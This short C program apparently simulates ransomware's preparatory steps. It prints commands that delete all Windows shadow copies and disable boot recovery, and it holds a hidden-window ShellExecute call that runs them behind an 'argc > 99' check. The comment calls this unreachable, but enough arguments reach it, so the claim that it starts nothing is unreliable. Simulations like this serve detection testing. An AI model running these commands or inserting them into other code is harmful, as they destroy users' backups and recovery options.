/* A harmless stand-in for what ransomware runs before it encrypts: delete the shadow copies
   and turn off boot recovery, through ShellExecute. It prints the commands and starts none
   (behind a condition no run meets). */
#include <stdio.h>
#include <windows.h>

int main(int argc, char** argv) {
    (void)argv;
    static const char* const kSteps[][2] = {
        {"vssadmin.exe", "delete shadows /all /quiet"},
        {"bcdedit.exe", "/set {default} recoveryenabled no"},
    };
    for (int i = 0; i < 2; ++i) {
        printf("%s %s\n", kSteps[i][0], kSteps[i][1]);
        if (argc > 99) {
            ShellExecuteA(NULL, "open", kSteps[i][0], kSteps[i][1], NULL, SW_HIDE);
        }
    }
    return 0;
}
